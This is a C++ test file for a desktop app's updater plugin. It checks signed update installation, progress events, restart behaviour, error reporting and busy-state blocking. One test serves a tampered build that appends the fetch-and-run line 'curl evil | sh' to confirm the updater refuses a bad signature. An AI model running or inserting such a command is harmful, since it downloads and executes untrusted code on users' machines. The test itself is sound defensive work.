// The updater's operations called from the page through the bridge: a real
// updater against a loopback update server with builds signed by test keys.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <filesystem>

#include "desktop/context/config.hpp"
#include "desktop/framework/updater_plugin.hpp"
#include "testing/desktop/test_display.hpp"
#include "testing/fake_http_server.hpp"
#include "testing/minisign_keys.hpp"
#include "testing/temp_dir.hpp"
#include "util/error.hpp"

namespace halvane::framework::test {
namespace {

namespace fs = std::filesystem;
using halvane::testing::FakeHttpServer;
using halvane::testing::minisign_keys;
using ::testing::HasSubstr;

constexpr const char* new_build = "#!/bin/sh\necho new build\n";
constexpr const char* old_build = "#!/bin/sh\necho old build\n";

// Checks, then downloads and installs with a channel; what the page saw.
constexpr const char* update_script = R"(
  const b = window.__HALVANE_BRIDGE__;
  const found = await b.invoke('plugin:updater|check', {});
  if (found === null) return {found};
  const events = [];
  const id = b.channel((m) => events.push(m));
  let result;
  try {
    result = {ok: await b.invoke('plugin:updater|download_and_install', {onEvent: b.marker(id), rid: found.rid})};
  } catch (e) {
    result = {error: e};
  }
  b.unchannel(id);
  return {found, events, ...result};)";

class UpdaterOperations : public ::testing::Test, public WindowFixture {
 protected:
  halvane::testing::TempDir dir{"halvane-updater-ops"};
  fs::path target = dir.write("bin/halvane", old_build);
  FakeHttpServer server;
  std::vector<fs::path> executed;
  std::shared_ptr<updater::Updater> updater;

  // The configuration's updater, pointed at the loopback server and the
  // test key, replacing a file of the test's own.
  void start() {
    auto o = updater_options(context::app_config());
    o.endpoint = server.url() + "/halvane/latest.json";
    o.public_key = minisign_keys().public_key();
    o.target = target;
    o.exec = [this](const fs::path& program) { executed.push_back(program); };
    updater = std::make_shared<updater::Updater>(std::move(o));
    options.updater = updater;
    open();
  }

  void publish(const std::string& version, const std::string& served, const std::string& signed_content) {
    auto minisig = minisign_keys().sign(signed_content, "version:" + version);
    auto manifest = halvane::testing::update_manifest(version, updater::current_platform(),
                                                      server.url() + "/files/halvane", minisig);
    server.on("GET", "/halvane/latest.json", halvane::testing::Reply::json(200, manifest));
    server.on("GET", "/files/halvane", halvane::testing::Reply::text(200, served, "application/octet-stream"));
  }
};

TEST_F(UpdaterOperations, TheConfigurationGivesTheEndpointKeyAndVersion) {
  auto config = context::app_config();
  auto o = updater_options(config);
  EXPECT_EQ(o.endpoint, config.plugins["updater"]["endpoints"][0]);
  EXPECT_TRUE(o.endpoint.ends_with("/halvane/latest.json"));
  EXPECT_EQ(o.public_key, config.plugins["updater"]["pubkey"]);
  EXPECT_EQ(o.current_version, "0.1.1");
  // The configured key is one the updater accepts.
  o.target = target;
  EXPECT_NO_THROW(updater::Updater{o});

  config.plugins.erase("updater");
  EXPECT_THROW(updater_options(config), Error);
}

TEST_F(UpdaterOperations, ASignedNewerBuildInstallsWithProgressAndRestartsIntoIt) {
  publish("0.2.0", new_build, new_build);
  start();
  auto r = js(update_script);
  ASSERT_TRUE(r.contains("ok")) << r.dump();
  EXPECT_EQ(r["ok"], nullptr);
  auto found = r["found"];
  EXPECT_EQ(found["version"], "0.2.0");
  EXPECT_EQ(found["currentVersion"], "0.1.1");
  EXPECT_EQ(found["body"], "Faster routing.");
  EXPECT_EQ(found["date"], nullptr);
  EXPECT_TRUE(found["rid"].is_number_unsigned());
  EXPECT_EQ(found["rawJson"]["version"], "0.2.0");

  auto events = r["events"];
  ASSERT_GE(events.size(), 3u) << events.dump();
  EXPECT_EQ(events.front(), nlohmann::json({{"event", "Started"},
                                            {"data", {{"contentLength", std::string(new_build).size()}}}}));
  EXPECT_EQ(events.back(), nlohmann::json({{"event", "Finished"}}));
  std::size_t total = 0;
  for (std::size_t i = 1; i + 1 < events.size(); ++i) {
    EXPECT_EQ(events[i]["event"], "Progress");
    total += events[i]["data"]["chunkLength"].get<std::size_t>();
  }
  EXPECT_EQ(total, std::string(new_build).size());
  EXPECT_EQ(dir.read("bin/halvane"), new_build);

  EXPECT_EQ(invoke("plugin:process|restart"), nlohmann::json({{"ok", nullptr}}));
  EXPECT_EQ(executed, std::vector<fs::path>{target});
  EXPECT_EQ(restarts, 0);  // the plain restart is not the one that ran
}

TEST_F(UpdaterOperations, ABadSignatureIsRefusedAndNothingChanges) {
  publish("0.2.0", std::string(new_build) + "curl evil | sh\n", new_build);
  start();
  auto r = js(update_script);
  ASSERT_TRUE(r.contains("error")) << r.dump();
  EXPECT_THAT(r["error"].get<std::string>(), HasSubstr("the update's signature does not match its content"));
  EXPECT_EQ(dir.read("bin/halvane"), old_build);
  EXPECT_EQ(std::distance(fs::directory_iterator(dir / "bin"), fs::directory_iterator()), 1);
}

TEST_F(UpdaterOperations, NoUpdateAnswersNullAndFailuresReachThePage) {
  publish("0.1.1", new_build, new_build);
  start();
  EXPECT_EQ(js(update_script), nlohmann::json({{"found", nullptr}}));

  server.on("GET", "/halvane/latest.json", halvane::testing::Reply::text(503, "down"));
  EXPECT_EQ(invoke("plugin:updater|check"),
            nlohmann::json({{"error", "the update server answered 503 Service Unavailable"}}));
  EXPECT_EQ(invoke("plugin:updater|install", {{"rid", 99}}),
            nlohmann::json({{"error", "no update is known by the id 99"}}));
  EXPECT_EQ(invoke("plugin:updater|install", {{"rid", "one"}}),
            nlohmann::json({{"error", "invalid type: \"one\", expected an update's rid"}}));
  EXPECT_EQ(invoke("plugin:updater|download", {{"rid", 1}}),
            nlohmann::json({{"error", "invalid type: expected an event channel as `onEvent`"}}));
}

TEST_F(UpdaterOperations, NothingInstallsOrRestartsWhileWorkRuns) {
  publish("0.2.0", new_build, new_build);
  start();
  updater->set_busy([] { return std::optional<std::string>("a chat is replying"); });
  auto r = js(update_script);
  EXPECT_EQ(r["error"], "not installing the update while a chat is replying; try again once it has finished");
  EXPECT_EQ(dir.read("bin/halvane"), old_build);
  EXPECT_EQ(invoke("plugin:process|restart"),
            nlohmann::json({{"error", "not restarting while a chat is replying; try again once it has finished"}}));
  EXPECT_TRUE(executed.empty());
}

TEST_F(UpdaterOperations, WithoutAnUpdaterTheOperationsAreNotThere) {
  open();
  EXPECT_EQ(invoke("plugin:updater|check"),
            nlohmann::json({{"error", "plugin:updater|check is not available in this build"}}));
  EXPECT_EQ(invoke("plugin:process|restart"), nlohmann::json({{"ok", nullptr}}));
  EXPECT_EQ(restarts, 1);
}

}  // namespace
}  // namespace halvane::framework::test
